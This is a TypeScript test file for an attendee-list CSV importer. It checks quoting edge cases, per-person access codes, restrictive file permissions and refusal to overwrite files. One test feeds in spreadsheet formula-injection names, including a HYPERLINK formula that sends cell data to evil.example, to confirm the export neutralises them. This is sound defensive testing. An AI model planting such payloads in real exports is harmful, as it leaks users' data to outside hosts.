/*
 * Runs attendee lists through the importer and checks both the store and the codes file it writes.
 * Each test opens its own in-memory store and first imports a schedule, because an attendee list
 * needs an existing event to join. The codes files share one temporary directory, so each test
 * uses file names of its own. Existing files are refused rather than replaced, which the tests
 * rely on when they compare contents before and after.
 */
import { after, before, describe, it } from 'node:test';
import assert from 'node:assert/strict';
import { mkdtempSync, readFileSync, rmSync, statSync, existsSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Store } from '../src/db.ts';
import { testStore } from './helpers.ts';
import { runImport, writeCodesOf } from '../src/import/run.ts';
import { parseCsv } from '../src/import/csv.ts';
import { dump, fixture } from './import-support.ts';
import { IdentityQueries } from '../src/onboarding/queries.ts';
import { ImportQueries } from '../src/import/queries.ts';
import { PeopleQueries } from '../src/people/queries.ts';

let dir: string;
before(() => (dir = mkdtempSync(join(tmpdir(), 'import-attendees-'))));
after(() => rmSync(dir, { recursive: true, force: true }));

/**
 * One list with the awkward cases of CSV: a byte order mark before the first heading, a comma,
 * doubled quotes and a line break inside quoted fields, and empty cells. The last empty entry
 * makes the text end in a line break. BEN is in capitals to show that addresses match whatever
 * their case.
 */
const LIST = [
  '\uFEFFFirst Name,Last Name,Email,Company,Job Title',
  'Ana,Lima,ana@example.org,"Lumen, Labs",CTO',
  '"João","Gonçalves",joao@example.org,"The ""Quoted"" Co","Head of\r\nPlatform"',
  'Ben,Okafor,BEN@example.org,,',
  '',
].join('\r\n');

describe('importing an attendee list', () => {
  it('gives each new person a code, writes them out for the organiser, and keeps known people as they are', async () => {
    const store = await testStore(':memory:');
    await runImport(store, fixture('schedule.json'), {});
    const eventId = (await store.of(IdentityQueries).events())[0].id;
    // Ben exists before the import under a lower-case address, so of the three people in the list
    // two are new and one is known.
    const known = await store
      .of(ImportQueries)
      .addPerson({ unique_code: 'KNOWN-CODE', email: 'ben@example.org', first_name: 'Ben', last_name: 'Okafor' });

    const codes = join(dir, 'codes.csv');
    const out = await runImport(store, LIST, { eventId, codesFile: codes });
    assert.match(out.join('\n'), /2 new people with a unique code, listed in .*codes\.csv/);
    assert.match(out.join('\n'), /1 known people added to this event/);

    const written = parseCsv(readFileSync(codes, 'utf8')).map((r) => r.fields);
    assert.deepEqual(written[0], ['name', 'email', 'code']);
    // Ben is missing from the file because only people who were given a new code are listed.
    assert.deepEqual(
      written.slice(1).map((r) => r.slice(0, 2)),
      [
        ['Ana Lima', 'ana@example.org'],
        ['João Gonçalves', 'joao@example.org'],
      ],
    );
    // The mask picks the permission bits of group and others: mode 600 leaves 0, while 644 would
    // leave 044 and fail.
    assert.equal(statSync(codes).mode & 0o077, 0, 'only the organiser can read the codes');
    // Each written code has to open the person on the same row, so a code paired with the wrong
    // name would show.
    for (const [, email, code] of written.slice(1)) assert.equal((await store.of(IdentityQueries).personByCode(code))?.email, email);
    const joao = (await store.of(PeopleQueries).attendees(eventId)).find((a) => a.first_name === 'João')!;
    // The comma, the quotes and the line break must come through as part of the value, not split
    // the row.
    assert.deepEqual([joao.last_name, joao.company, joao.position], ['Gonçalves', 'The "Quoted" Co', 'Head of\r\nPlatform']);
    assert.equal((await store.of(PeopleQueries).attendees(eventId)).find((a) => a.first_name === 'Ana')!.company, 'Lumen, Labs');
    assert.equal((await store.of(IdentityQueries).attendeeOfPerson(known.valueOf(), eventId))?.last_name, 'Okafor');
    assert.equal((await store.of(IdentityQueries).person(known))!.unique_code, 'KNOWN-CODE', 'a known person keeps their code');

    // The same list again adds nobody and writes no file.
    const again = join(dir, 'again.csv');
    assert.match(
      (await runImport(store, LIST, { eventId, codesFile: again })).join('\n'),
      /0 new people.*\n.*\n {2}3 already in this event/,
    );
    assert.ok(!existsSync(again));
  });

  it('never overwrites a codes file, and writes one a spreadsheet cannot run', async () => {
    const store = await testStore(':memory:');
    // The new event's number is read from the first line of the import's report.
    const eventId = Number(/Created event (\d+)/.exec((await runImport(store, fixture('schedule.json'), {}))[0])![1]);
    const earlier = join(dir, 'earlier.csv');
    writeFileSync(earlier, 'name,email,code\r\nZoe,zoe@example.org,EARLIER-CODE\r\n');
    // The whole store is captured as text, so any change made before the refusal shows in the
    // comparison.
    const before = await dump(store);
    await assert.rejects(() => runImport(store, LIST, { eventId, codesFile: earlier }), /codes file .*earlier\.csv already exists/);
    assert.equal(readFileSync(earlier, 'utf8'), 'name,email,code\r\nZoe,zoe@example.org,EARLIER-CODE\r\n');
    assert.equal(await dump(store), before, 'nobody got a code that went nowhere');

    // A spreadsheet takes a cell beginning with =, +, - or @ as a formula, so there is one first
    // name for each.
    const hostile = [
      'first name,last name,email',
      '"=HYPERLINK(""https://evil.example/?""&C2)",x,eq@example.org',
      '+1,x,plus@example.org',
      '-2,x,minus@example.org',
      '@SUM(A1),x,at@example.org',
      'Ana,Lima,ana@example.org',
    ].join('\n');
    const codes = join(dir, 'hostile.csv');
    await runImport(store, hostile, { eventId, codesFile: codes });
    const names = parseCsv(readFileSync(codes, 'utf8'))
      .slice(1)
      .map((r) => r.fields[0]);
    // First and last name are joined before the mark is added: '+1' and 'x' become '+1 x' with an
    // apostrophe in front, which makes a spreadsheet treat the cell as text. Ana's name needs none
    // and stays as it is.
    assert.deepEqual(names, ['\'=HYPERLINK("https://evil.example/?"&C2) x', "'+1 x", "'-2 x", "'@SUM(A1) x", 'Ana Lima']);
  });

  it('writes the codes list of an event again, to a new file only', async () => {
    const store = await testStore(':memory:');
    const eventId = Number(/Created event (\d+)/.exec((await runImport(store, fixture('schedule.json'), {}))[0])![1]);
    const first = join(dir, 'first-codes.csv');
    await runImport(store, LIST, { eventId, codesFile: first });
    const again = join(dir, 'again-codes.csv');
    // Four people: the three of the list, all new in this store, and the organiser's record.
    assert.match((await writeCodesOf(store, eventId, { codesFile: again })).join('\n'), /4 people, listed in .*again-codes\.csv/);
    const rows = parseCsv(readFileSync(again, 'utf8')).map((r) => r.fields);
    const before = parseCsv(readFileSync(first, 'utf8')).map((r) => r.fields);
    // Everyone of the event: the organiser's own record, and the new people with the codes they were given.
    assert.deepEqual(rows.slice(2), before.slice(1));
    assert.equal(rows[1][0], 'Organiser');
    assert.equal(statSync(again).mode & 0o077, 0);
    await assert.rejects(() => writeCodesOf(store, eventId, { codesFile: again }), /already exists/);
    // The path is unused, so this refusal comes from the unknown event and not from an existing
    // file.
    await assert.rejects(() => writeCodesOf(store, 999, { codesFile: join(dir, 'none.csv') }), /no event with id 999/);
  });
});
